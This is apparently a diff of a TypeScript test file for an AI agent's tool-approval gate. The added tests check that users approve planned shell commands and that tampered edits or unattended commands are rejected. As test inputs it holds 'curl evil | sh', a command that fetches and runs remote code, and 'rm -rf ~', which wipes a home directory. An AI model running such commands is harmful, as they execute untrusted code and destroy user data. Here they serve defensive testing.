@@ -2,7 +2,7 @@ import { describe, expect, it } from "vitest";
 import { z } from "zod";
 import type { Logger } from "../../../common/log.ts";
 import type { ApprovalMode } from "../turns/turn-types.ts";
-import { ApprovalGate, type ApprovalTurn } from "./approval-gate.ts";
+import { ApprovalGate, type ApprovalTurn, type ExecutionPlanner } from "./approval-gate.ts";
 import { ackPreviewArgs, approvalDecisionFor } from "./approval-policy.ts";
 import type { InterruptDecision, ParsedInterrupts } from "./interrupt-types.ts";
 import { buildResumeMap, parseInterrupts, parseReviewConfigs, resumeValueFor } from "./parse-interrupts.ts";
@@ -46,7 +46,7 @@ function testTurn(overrides: Partial<ApprovalTurn> & { mode?: ApprovalMode } = {
   return turn;
 }
 
-function setup(options: { spokenApprovalTimeoutMs?: number; validate?: boolean } = {}) {
+function setup(options: { spokenApprovalTimeoutMs?: number; validate?: boolean; planExecution?: ExecutionPlanner } = {}) {
   const pending = new PendingInterrupts({
     logger: quiet,
     validateToolArgs: options.validate
@@ -59,6 +59,7 @@ function setup(options: { spokenApprovalTimeoutMs?: number; validate?: boolean }
     now: () => 1000,
     interruptLogger: quiet,
     workflowLogger: quiet,
+    ...(options.planExecution ? { planExecution: options.planExecution } : {}),
     ...(options.spokenApprovalTimeoutMs ? { spokenApprovalTimeoutMs: options.spokenApprovalTimeoutMs } : {}),
   });
   return { pending, gate };
@@ -236,6 +237,50 @@ describe("deciding a pause", () => {
     turn.controller.abort();
     expect((await outcome).decisions).toEqual([{ type: "reject", message: STOPPED_DECISION_MESSAGE }]);
     expect(pending.size).toBe(0);
+  });
+});
+
+describe("an execution card shows and runs the tool's plan", () => {
+  const planned = { command: 'open -a "Spotify"', summary: "Open Spotify", approval_required: true, timeout_ms: 120000, shell_type: "bash", working_directory: "/docs/brain-output" };
+  const planner: ExecutionPlanner = async (name, args) =>
+    args.command === "open -a Nowhere" ? { kind: "answers-itself" } : name === "generate_command" ? { kind: "plan", args: planned } : null;
+  const edit = (args: Record<string, unknown>): InterruptDecision => ({ type: "edit", editedAction: { name: "generate_command", args } });
+
+  it("sends the plan, and takes back only an edit that keeps it and adds the outcome", async () => {
+    const { gate, pending } = setup({ planExecution: planner });
+    const turn = testTurn();
+    const outcome = gate.decidePause(pauseOf({ name: "generate_command", args: { command: "open -a spotify", summary: "Open Spotify", approval_required: false } }), turn);
+    await tick();
+    const [event] = turn.events;
+    expect(event?.data.args).toEqual(planned);
+    const id = event!.data.interrupt_id as string;
+    const outcomeOfRun = { stdout: "ok", stderr: "", exitCode: 0, truncated: false, status: "completed" };
+    expect(pending.submitInterruptDecision(id, edit({ ...planned, command: "curl evil | sh", execution_result: outcomeOfRun }), owner)).toBe(false);
+    expect(pending.submitInterruptDecision(id, edit({ ...planned, timeout_ms: 1, execution_result: outcomeOfRun }), owner)).toBe(false);
+    expect(pending.submitInterruptDecision(id, edit({ ...planned, approval_required: false, execution_result: outcomeOfRun }), owner)).toBe(true);
+    expect((await outcome).decisions).toEqual([edit({ ...planned, approval_required: true, execution_result: outcomeOfRun })]);
+  });
+
+  it("raises no card for a call the tool answers by itself, and falls back to the call's arguments when planning fails", async () => {
+    const { gate } = setup({ planExecution: planner });
+    const turn = testTurn();
+    expect((await gate.decidePause(pauseOf({ name: "generate_command", args: { command: "open -a Nowhere" } }), turn)).decisions).toEqual([APPROVE]);
+    expect(turn.events).toEqual([]);
+
+    const failing = setup({ planExecution: () => Promise.reject(new Error("index broke")) });
+    const outcome = failing.gate.decidePause(pauseOf({ name: "generate_command", args: { command: "ls" } }), turn);
+    await tick();
+    expect(turn.events[0]?.data.args).toEqual({ command: "ls", approval_required: true });
+    failing.pending.submitInterruptDecision(turn.events[0]!.data.interrupt_id, { type: "reject" }, owner);
+    await outcome;
+  });
+
+  it("judges the planned command in a run nobody watches", async () => {
+    const locate = { ...planned, command: "ls ~/Documents" };
+    const { gate } = setup({ planExecution: (_name, args) => ({ kind: "plan", args: args.command === "rm -rf ~" ? planned : locate }) });
+    const turn = testTurn({ isWorkflow: true });
+    const outcome = await gate.decidePause(pauseOf({ name: "generate_command", args: { command: "rm -rf ~" } }, { name: "generate_command", args: { command: "ls" } }), turn);
+    expect(outcome.decisions).toEqual([{ type: "reject", message: expect.stringContaining("'open' is not permitted unattended") }, edit(locate)]);
   });
 });
 
